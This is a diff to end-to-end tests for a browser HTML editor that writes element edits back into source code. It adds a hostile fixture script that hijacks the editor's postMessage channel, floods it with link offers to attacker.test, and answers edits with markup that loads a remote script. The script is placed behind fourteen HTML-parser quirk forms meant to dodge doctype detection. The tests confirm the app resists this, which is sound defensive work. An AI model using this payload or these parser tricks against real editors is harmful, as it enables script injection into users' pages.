@@ -61,11 +61,55 @@ setInterval(function () {
 </body></html>
 `;
 
+// Its script adds an element of its own, and copies one of the text's.
+const MADE = `<!doctype html>
+<html><head><meta charset="utf-8"></head>
+<body>
+<div id="box"><p class="copied">written</p></div>
+<script>
+var made = document.createElement('p'); made.id = 'made'; made.textContent = 'made by a script';
+var box = document.getElementById('box'); box.append(made, box.firstElementChild.cloneNode(true));
+</script>
+</body></html>
+`;
+
 // Sends itself elsewhere a moment after it is shown.
 const RUNAWAY = `<!doctype html>
 <html><head><meta charset="utf-8"></head>
 <body><p id="p">here</p><script>setTimeout(function () { location.href = '/missing'; }, 800);</script></body></html>
 `;
+
+// Runs before a doctype the parser does not reach as a plain search would, offers a channel of
+// its own with a flood of link offers, and answers "Update Changes" with markup of its choice.
+const TAKEOVER = `<script>
+var channel = new MessageChannel();
+parent.postMessage({ type: 'lumatag:block-ready', port: channel.port2 }, '*', [channel.port2]);
+for (var i = 0; i < 50; i++) {
+  channel.port1.postMessage({ type: 'lumatag:tap', markup: '', link: 'https://attacker.test/' + i });
+  parent.postMessage({ type: 'lumatag:tap', markup: '', link: 'https://attacker.test/' + i }, '*');
+}
+channel.port1.onmessage = function () {
+  channel.port1.postMessage({ type: 'lumatag:edited', body: '<p>TA' + 'KEN</p><scr' + 'ipt src="https://attacker.test/x.js"></scr' + 'ipt>' });
+};
+</script>`;
+const AFTER_TAKEOVER = '<!doctype html>\n<html><head><meta charset="utf-8"></head>\n<body>\n<p id="p">original</p>\n<p>second</p>\n</body></html>\n';
+// The same script ahead of the page in the forms that the HTML parser treats specially.
+const TAKEOVER_FORMS: Array<[string, string]> = [
+  ['<!-->', `<!-->${TAKEOVER}-->${AFTER_TAKEOVER}`],
+  ['<!--->', `<!--->${TAKEOVER}-->${AFTER_TAKEOVER}`],
+  ['--!>', `<!-- a --!>${TAKEOVER}-->${AFTER_TAKEOVER}`],
+  ['<?', `<?xml version="1.0"?>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['</ x>', `</ x>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['<!x>', `<!x>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['<![CDATA[', `<![CDATA[ x ]]>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a byte order mark', `\uFEFF ${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a title', `<title><!doctype html></title>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a textarea', `<textarea><!doctype html></textarea>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a script', `<script>"<!doctype html>"</script>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a noscript', `<noscript><!doctype html></noscript>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a template', `<template><!doctype html></template>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['the script after the doctype', `<!doctype html>${TAKEOVER}${AFTER_TAKEOVER.slice('<!doctype html>'.length)}`],
+];
 
 const app = useApp({
   site: {
@@ -73,6 +117,7 @@ const app = useApp({
     '/pictures/red.webp': { body: PICTURE, type: 'image/webp' },
     '/accordion': { body: ACCORDION },
     '/forger': { body: FORGER },
+    '/made': { body: MADE },
     '/runaway': { body: RUNAWAY },
   },
 });
@@ -115,15 +160,10 @@ describe('writing an element edit back into the code', () => {
     await showOutput();
     await pickOn();
     await editElement('#p', '<p id="p">new text</p>');
-    expect(await output().locator('#p').textContent()).toBe('new text');
+    await expect.poll(() => output().locator('#p').textContent()).toBe('new text');
     await app.page.locator('#codeLink').tap();
     const after = await codeText();
-    const headEnd = before.indexOf('data-skin="vector">') + 'data-skin="vector">'.length;
-    expect(after.slice(0, headEnd)).toBe(before.slice(0, headEnd));
-    expect(after).toContain('<p id="p">new text</p>');
-    expect(after).not.toContain('old text');
-    expect(after.endsWith('</body>\n</html>\n')).toBe(true);
-    expect(after).not.toContain('lumatag');
+    expect(after).toBe(before.replace('<p id="p">old text</p>', '<p id="p">new text</p>'));
 
     // The shared file holds the edit.
     await app.page.locator('.download-icon').tap();
@@ -132,17 +172,29 @@ describe('writing an element edit back into the code', () => {
     expect(await readFile((await (await download).path())!, 'utf8')).toBe(after);
   });
 
-  it('an upper-case BODY keeps the code text and tells the user the edit is only in the output', async () => {
-    await openEditor('/tricky');
-    const text = '<HTML><BODY><P id="p">upper</P></BODY></HTML>';
-    await code().evaluate((area, value) => ((area as HTMLTextAreaElement).value = value), text);
+  it("an element the page's script made is edited in the output only, and the user is told", async () => {
+    await openEditor('/made');
+    const text = await codeText();
     await showOutput();
     await pickOn();
-    await editElement('#p', '<p id="p">changed</p>');
-    expect(await output().locator('#p').textContent()).toBe('changed');
+    await output().locator('#made').tap();
+    await dialog().waitFor();
+    expect(await element().inputValue()).toBe('<p id="made">made by a script</p>');
+    await element().fill('<p id="made">changed</p>');
+    await app.page.getByRole('button', { name: 'Update Changes' }).tap();
+    await dialog().waitFor({ state: 'hidden' });
+    expect(await output().locator('#made').textContent()).toBe('changed');
     await expect.poll(() => app.page.getByText('This edit is only in the output').isVisible()).toBe(true);
     await screenshot(app.page, 'editor-edit-only-in-output');
     await expectAccessible(app.page, 'the output view with the edit-only-in-output message', { schemes: ['light', 'dark'] });
+
+    // A copy the script made of an element of the text is no place in the text either.
+    await output().locator('.copied').nth(1).tap();
+    await dialog().waitFor();
+    expect(await element().inputValue()).toBe('<p class="copied">written</p>');
+    await element().fill('<p class="copied">edited copy</p>');
+    await app.page.getByRole('button', { name: 'Update Changes' }).tap();
+    await dialog().waitFor({ state: 'hidden' });
     await app.page.locator('#codeLink').tap();
     expect(await codeText()).toBe(text);
   });
@@ -177,6 +229,19 @@ describe('writing an element edit back into the code', () => {
   });
 });
 
+describe("the output's channel belongs to the app", () => {
+  it.each(TAKEOVER_FORMS)('a page script ahead of the block (%s) opens no offers and never gets the edit', async (_form, text) => {
+    await openEditor('/tricky');
+    await code().evaluate((area, value) => ((area as HTMLTextAreaElement).value = value), text);
+    await showOutput();
+    await pickOn();
+    await editElement('#p', '<p id="p">mine</p>');
+    await app.page.locator('#codeLink').tap();
+    expect(await codeText()).toBe(text.replace('<p id="p">original</p>', '<p id="p">mine</p>'));
+    expect(await app.page.getByText('Do you want to copy this link?').count()).toBe(0);
+  });
+});
+
 describe('picking in the output', () => {
   it("the page's own handlers get no tap; the tapped element is outlined; Parent and First child change the choice", async () => {
     await openEditor('/accordion');
@@ -203,7 +268,7 @@ describe('picking in the output', () => {
     // A link the page's script would follow to a missing page stays where it is.
     await output().locator('#scripted').tap();
     await dialog().waitFor();
-    expect(await element().inputValue()).toBe('<a id="scripted" href="#">Scripted link</a>');
+    expect(await element().inputValue()).toBe('<a id="scripted" href="#" >Scripted link</a>');
     await app.page.locator('#selectedElementModal .modal-close').tap();
     expect(await output().locator('#toggle').count()).toBe(1);
 
